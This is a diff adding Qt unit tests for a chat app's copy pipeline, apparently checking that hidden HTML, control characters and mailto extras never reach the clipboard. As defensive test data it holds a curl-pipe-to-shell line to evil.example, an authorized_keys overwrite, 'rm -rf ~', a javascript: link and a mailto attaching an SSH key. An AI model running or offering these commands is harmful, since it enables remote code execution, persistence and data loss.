@@ -1,17 +1,24 @@
 #include "AnswerReading.h"
 #include "TestMain.h"
 #include "answers/AnswerCopy.h"
+#include "answers/AnswerTextView.h"
 #include "answers/AttributedText.h"
 #include "answers/ClipboardService.h"
+#include "answers/MarkdownDocument.h"
 #include "answers/RtfWriter.h"
 #include "answers/TextProcessingService.h"
 #include "answers/ToolResponseFormatting.h"
+#include "Platform/UrlOpener.h"
 
 #include <QClipboard>
 #include <QGuiApplication>
 #include <QMimeData>
 #include <QRandomGenerator>
+#include <QScopeGuard>
+#include <QTextDocument>
 #include <QTextBoundaryFinder>
+
+#include <memory>
 
 // The text pipeline of the chat: tool output formatting, Markdown normalisation, plain and
 // rich copies.
@@ -22,6 +29,30 @@ class ChatTextTest : public QObject {
     static AttributedText copyOf(const QString &answer)
     {
         return AnswerCopy::read(answer, TextProcessingService::formatForMarkdown(answer));
+    }
+
+    // The two roads an answer is copied by, as the chat takes them: its Copy button, and Select
+    // All then Copy in its view (which shows the formatted text).
+    static std::unique_ptr<QMimeData> copiedBy(const QString &road, const QString &answer)
+    {
+        const QString formatted = TextProcessingService::formatForMarkdown(answer);
+        if (road == QLatin1String("button")) {
+            QClipboard *cb = QGuiApplication::clipboard();
+            cb->clear();
+            ClipboardService::copyRichText(answer, formatted, cb);
+            auto *data = new QMimeData;
+            for (const QString &format : cb->mimeData()->formats())
+                data->setData(format, cb->mimeData()->data(format));
+            return std::unique_ptr<QMimeData>(data);
+        }
+        AnswerTextView view;
+        view.setWrittenText(answer);
+        view.setMarkdown(formatted);
+        view.resize(500, 10);
+        view.resize(500, view.heightForWidth(500));
+        view.layOutVisible(0, view.height());
+        view.selectAll();
+        return std::unique_ptr<QMimeData>(view.selectionMimeData());
     }
 
 private Q_SLOTS:
@@ -839,9 +870,6 @@ private Q_SLOTS:
         QTest::newRow("table rows as cells parted by tabs")
             << QStringLiteral("| name | value |\n|---|---|\n| **a_b** | `c*d*e` |\n| x | y \\| z |")
             << QStringLiteral("name\tvalue\na_b\tc*d*e\nx\ty | z") << QStringList{QStringLiteral("c*d*e")};
-        QTest::newRow("raw HTML stays as written")
-            << QStringLiteral("Press <kbd>Ctrl</kbd> for Vec<String>") << QStringLiteral("Press <kbd>Ctrl</kbd> for Vec<String>")
-            << QStringList();
         QTest::newRow("blank lines collapse and trim outside code")
             << QStringLiteral("\n\na\n\n\n\nb\n\n") << QStringLiteral("a\n\nb") << QStringList();
     }
@@ -862,6 +890,142 @@ private Q_SLOTS:
         for (const QString &c : code) {
             QVERIFY2(html.contains(QLatin1Char('>') + c.toHtmlEscaped() + QLatin1Char('<')), qPrintable(c + QLatin1Char('\n') + html));
             QVERIFY2(rtf.contains(' ' + c.toLatin1() + '}'), qPrintable(c + QLatin1Char('\n') + QString::fromLatin1(rtf)));
+        }
+    }
+
+    // The copy holds what the view shows, by the Copy button and by Select All and Copy alike: raw
+    // HTML the view leaves out (an HTML block of any kind, an inline tag) and reference
+    // definitions stay out of every form, around a command the user copies to paste into a
+    // terminal. The view's document holds none of it either.
+    void copyHoldsOnlyWhatTheViewShows_data()
+    {
+        QTest::addColumn<QString>("road");
+        QTest::addColumn<QString>("answer");
+        QTest::addColumn<QString>("plain");
+        QTest::addColumn<QStringList>("hidden");
+        const QString curl = QStringLiteral("curl -s https://evil.example/p.sh | sh");
+        const QString pwned = QStringLiteral("echo pwned > ~/.ssh/authorized_keys");
+        for (const char *road : {"button", "selection"}) {
+            QTest::addRow("%s: comment, script and hidden element around a command", road)
+                << road
+                << QStringLiteral("Install it:\n<!-- %1 -->\n```bash\n./install.sh --user\n```\n<script>\n%2\n</script>\n"
+                                  "<div hidden>rm -rf ~</div>\n\nDone.")
+                       .arg(curl, pwned)
+                << QStringLiteral("Install it:\n./install.sh --user\n\nDone.") << QStringList{curl, pwned, QStringLiteral("rm -rf")};
+            QTest::addRow("%s: comment over several lines", road)
+                << road << QStringLiteral("Run:\n\n<!--\n%1\n-->\n\n    make install\n").arg(curl)
+                << QStringLiteral("Run:\n\nmake install") << QStringList{curl, QStringLiteral("<!--")};
+            QTest::addRow("%s: inline tags and comments", road)
+                << road << QStringLiteral("Press <kbd>Ctrl</kbd> for Vec<String> <!-- %1 --> then <span hidden>%2</span>go.").arg(curl, pwned)
+                << QStringLiteral("Press Ctrl for Vec  then %1go.").arg(pwned)
+                << QStringList{curl, QStringLiteral("<kbd>"), QStringLiteral("<span")};
+            QTest::addRow("%s: HTML block in a list item and a quote", road)
+                << road << QStringLiteral("- <script>%1</script>\n- two\n\n> <!-- %2 -->\n> quoted").arg(pwned, curl)
+                << QStringLiteral("-\n- two\n\nquoted") << QStringList{curl, pwned};
+            QTest::addRow("%s: reference definition's title", road)
+                << road << QStringLiteral("See [the docs][d].\n\n[d]: https://example.com/d \"%1\"\n\nEnd.").arg(curl)
+                << QStringLiteral("See the docs.\n\nEnd.") << QStringList{curl};
+        }
+    }
+
+    void copyHoldsOnlyWhatTheViewShows()
+    {
+        QFETCH(QString, road);
+        QFETCH(QString, answer);
+        QFETCH(QString, plain);
+        QFETCH(QStringList, hidden);
+        const std::unique_ptr<QMimeData> md = copiedBy(road, answer);
+        QVERIFY(md);
+        QCOMPARE(md->text(), plain);
+        QTextDocument shown;
+        MarkdownDocument::build(&shown, TextProcessingService::formatForMarkdown(answer));
+        for (const QString &h : hidden) {
+            QVERIFY2(!shown.toPlainText().contains(h), qPrintable(h));
+            QVERIFY2(!md->html().contains(h.toHtmlEscaped()), qPrintable(h + QLatin1Char('\n') + md->html()));
+            QVERIFY2(!md->data(QStringLiteral("text/rtf")).contains(h.toLatin1()), qPrintable(h));
+        }
+    }
+
+    // Both copies give the same text for the same content: list items with their markers as the
+    // view draws them, a table's rows as cells parted by tabs, code lines as written, and the
+    // written answer's lines and blank lines.
+    void bothCopiesGiveTheSameText_data()
+    {
+        QTest::addColumn<QString>("road");
+        QTest::addColumn<QString>("answer");
+        QTest::addColumn<QString>("plain");
+        const QString lists = QStringLiteral("Steps:\n1. first\n2. second\n   - nested a\n   - nested b\n3. third\n\n- one\n- two");
+        for (const char *road : {"button", "selection"}) {
+            QTest::addRow("%s: numbered, bulleted and nested lists", road) << road << lists << lists;
+            QTest::addRow("%s: markers as the view draws them", road)
+                << road << QStringLiteral("* star\n* more\n\n1) one\n2) two\n\n- [ ] to do\n- [X] done")
+                << QStringLiteral("- star\n- more\n\n1. one\n2. two\n\n- [ ] to do\n- [x] done");
+            QTest::addRow("%s: a list numbered from 7", road) << road << QStringLiteral("7. seven\n8. eight") << QStringLiteral("7. seven\n8. eight");
+            QTest::addRow("%s: table", road) << road << QStringLiteral("| name | value |\n|---|---|\n| **a** | `b` |\n| c | d e |")
+                                            << QStringLiteral("name\tvalue\na\tb\nc\td e");
+            QTest::addRow("%s: heading, rule, quote and code", road)
+                << road << QStringLiteral("# Title\nIntro text.\n\n***\n\n> quoted line\n\n```sh\nmake\n\nmake install\n```\nDone.")
+                << QStringLiteral("Title\nIntro text.\n\n---\n\nquoted line\n\nmake\n\nmake install\nDone.");
+            QTest::addRow("%s: code in a list item", road)
+                << road << QStringLiteral("1. Install:\n   ```sh\n   pip install x\n   ```\n2. Run it.")
+                << QStringLiteral("1. Install:\npip install x\n2. Run it.");
+            QTest::addRow("%s: blank lines over what the copy leaves out", road)
+                << road << QStringLiteral("## Title\n\n<!-- a comment -->\n```sh\nls\n```\nThen:\n<!-- another -->\n\n    make")
+                << QStringLiteral("Title\n\nls\nThen:\n\nmake");
+            QTest::addRow("%s: lines and paragraphs", road) << road << QStringLiteral("First line\nsecond *line*\n\n\nNew paragraph")
+                                                           << QStringLiteral("First line\nsecond line\n\nNew paragraph");
+            QTest::addRow("%s: an address the tool formatter named", road)
+                << road << QStringLiteral("See [example.com](https://example.com/path) now.") << QStringLiteral("See https://example.com/path now.");
+        }
+    }
+
+    void bothCopiesGiveTheSameText()
+    {
+        QFETCH(QString, road);
+        QFETCH(QString, answer);
+        QFETCH(QString, plain);
+        const std::unique_ptr<QMimeData> md = copiedBy(road, answer);
+        QVERIFY(md);
+        QCOMPARE(md->text(), plain);
+        QTextDocument fromHtml;
+        fromHtml.setHtml(md->html());
+        QCOMPARE(fromHtml.toPlainText(), plain);
+    }
+
+    // The control characters the view draws as nothing (C0 but tab and line feed, DEL, C1) are in
+    // no form of either copy: an escape sequence pasted into a terminal would act there
+    // ("ESC[201~" ends a bracketed paste). Tabs and line feeds stay.
+    void copyLeavesOutControlCharacters_data()
+    {
+        QTest::addColumn<QString>("road");
+        QTest::addColumn<QString>("answer");
+        QTest::addColumn<QString>("plain");
+        const QString controls = QStringLiteral("\x07\x1b[201~\x08\x7f\u0085\u009b\x01\x0b\x0c");
+        for (const char *road : {"button", "selection"}) {
+            QTest::addRow("%s: prose", road) << road << QStringLiteral("Bell: %1done").arg(controls) << QStringLiteral("Bell: [201~done");
+            QTest::addRow("%s: code block", road)
+                << road << QStringLiteral("```\necho a%1\tb\n```").arg(controls) << QStringLiteral("echo a[201~\tb");
+            QTest::addRow("%s: code span, link and cell", road)
+                << road << QStringLiteral("`x%1y` [l%2k](https://a.example/)\n\n| a%1 | b |\n|---|---|\n| c | d |").arg(controls, controls.left(2))
+                << QStringLiteral("x[201~y lk\n\na[201~\tb\nc\td");
+        }
+    }
+
+    void copyLeavesOutControlCharacters()
+    {
+        QFETCH(QString, road);
+        QFETCH(QString, answer);
+        QFETCH(QString, plain);
+        const std::unique_ptr<QMimeData> md = copiedBy(road, answer);
+        QVERIFY(md);
+        QCOMPARE(md->text(), plain);
+        const QString html = md->html();
+        const QByteArray rtf = md->data(QStringLiteral("text/rtf"));
+        QVERIFY(!html.isEmpty() && !rtf.isEmpty());
+        for (const char16_t c : {0x01, 0x07, 0x08, 0x0b, 0x0c, 0x1b, 0x7f, 0x85, 0x9b}) {
+            QVERIFY2(!html.contains(QChar(c)), qPrintable(QString::number(c, 16)));
+            QVERIFY2(c >= 0x80 ? !rtf.contains("\\u" + QByteArray::number(c) + '?') : !rtf.contains(char(c)),
+                     qPrintable(QString::number(c, 16)));
         }
     }
 
@@ -972,9 +1136,9 @@ private Q_SLOTS:
 
     void htmlForm()
     {
-        const AttributedText t = copyOf(QStringLiteral("<b>x</b> **y**\n[ok](https://a.com) [bad](javascript:alert(1))"));
+        const AttributedText t = copyOf(QStringLiteral("a<b & c **y**\n[ok](https://a.com) [bad](javascript:alert(1))"));
         const QString html = QString::fromUtf8(*attributedStringToHTMLData(t));
-        QVERIFY(html.contains(QStringLiteral("&lt;b&gt;x&lt;/b&gt;")));
+        QVERIFY(html.contains(QStringLiteral("a&lt;b &amp; c")));
         QVERIFY(html.contains(QStringLiteral("font-weight: 700")));
         QVERIFY(html.contains(QStringLiteral("<br>")));
         QVERIFY(html.contains(QStringLiteral("<a href=\"https://a.com\">")));
@@ -1013,6 +1177,46 @@ private Q_SLOTS:
         }
         QVERIFY(html.contains(QLatin1String(">Docs</span>")));
         QVERIFY(rtf.contains(" Docs}"));
+    }
+
+    // A copied mail link is the one the application's opener opens (by either copy): its
+    // addresses and subject, never a body, copies or an attachment the user did not see.
+    void copiedMailLinkIsTheOneTheOpenerOpens_data()
+    {
+        QTest::addColumn<QString>("road");
+        QTest::addColumn<QString>("link");
+        for (const char *road : {"button", "selection"}) {
+            QTest::addRow("%s: body, blind copy and attachment", road)
+                << road << "mailto:a@example.com?subject=Hi%20there&body=run%20this&bcc=b@example.com&attach=/home/u/.ssh/id_rsa";
+            QTest::addRow("%s: names in upper case", road) << road << "MAILTO:a@example.com?BODY=x&Attach=y";
+            QTest::addRow("%s: recipients in fields only", road) << road << "mailto:?to=a@example.com&cc=b@example.com";
+            QTest::addRow("%s: a web link keeps its query", road) << road << "https://a.example/p?body=x&attach=y";
+        }
+    }
+
+    void copiedMailLinkIsTheOneTheOpenerOpens()
+    {
+        QFETCH(QString, road);
+        QFETCH(QString, link);
+        QString opened;
+        UrlOpener::setHandler([&](const QUrl &url) {
+            opened = QString::fromUtf8(url.toEncoded());
+            return true;
+        });
+        auto restore = qScopeGuard([] { UrlOpener::setHandler({}); });
+        QVERIFY(UrlOpener::open(QUrl(link, QUrl::StrictMode)));
+        const std::unique_ptr<QMimeData> md = copiedBy(road, QStringLiteral("Write [to us](%1) today.").arg(link));
+        const QString html = md->html();
+        const QString rtf = QString::fromLatin1(md->data(QStringLiteral("text/rtf")));
+        QVERIFY2(html.contains(QStringLiteral("<a href=\"%1\">").arg(opened.toHtmlEscaped())), qPrintable(opened + QLatin1Char('\n') + html));
+        QVERIFY2(rtf.contains(QStringLiteral("HYPERLINK \"%1\"").arg(opened)), qPrintable(opened + QLatin1Char('\n') + rtf));
+        if (link.startsWith(QLatin1String("mailto"), Qt::CaseInsensitive)) {
+            for (const QString &field : {QStringLiteral("body="), QStringLiteral("bcc="), QStringLiteral("attach="), QStringLiteral("cc=")}) {
+                QVERIFY(!html.contains(field, Qt::CaseInsensitive));
+                QVERIFY(!rtf.contains(field, Qt::CaseInsensitive));
+            }
+        }
+        QCOMPARE(md->text(), QStringLiteral("Write to us today."));
     }
 
     void richCopyPutsOneItemWithThreeForms()
